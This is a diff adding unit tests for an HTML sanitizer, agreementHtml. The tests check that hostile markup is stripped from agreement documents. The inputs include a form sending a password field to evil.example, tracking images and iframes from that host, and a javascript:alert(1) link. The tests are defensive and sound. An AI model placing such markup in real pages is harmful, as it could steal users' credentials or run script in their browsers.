@@ -29,6 +29,26 @@ describe('agreementHtml', () => {
       undefined,
       '<h6>T</h6><a href="https://x">x</a>',
     ],
+    [
+      'a style sheet, a form, a remote picture and inline styles',
+      '<style>p{display:none}</style><p style="color:red" class="x">a</p>' +
+        '<form action="https://evil.example"><input name="pw"><button>ok</button></form>' +
+        '<img src="https://evil.example/track.png"><iframe src="https://evil.example"></iframe>',
+      undefined,
+      // the text of a dropped element stays, as plain text
+      '<p>a</p>ok',
+    ],
+    [
+      'document markup',
+      '<h1>T</h1><p>a<br><em>b</em><strong>c</strong></p><ul><li>x</li></ul><ol><li>y</li></ol>' +
+        '<table><thead><tr><th>h</th></tr></thead><tbody><tr><td colspan="2">d</td></tr></tbody>' +
+        '</table><a href="mailto:cs@ruv.example" title="mail">m</a>',
+      undefined,
+      '<h1>T</h1><p>a<br><em>b</em><strong>c</strong></p><ul><li>x</li></ul><ol><li>y</li></ol>' +
+        '<table><thead><tr><th>h</th></tr></thead><tbody><tr><td colspan="2">d</td></tr></tbody>' +
+        '</table><a href="mailto:cs@ruv.example" title="mail">m</a>',
+    ],
+    ['a script link', '<a href="javascript:alert(1)">x</a>', undefined, '<a>x</a>'],
   ])('fills in and cleans %s', (_, doc, email, html) => {
     expect(agreementHtml(doc, email)).toBe(html);
   });
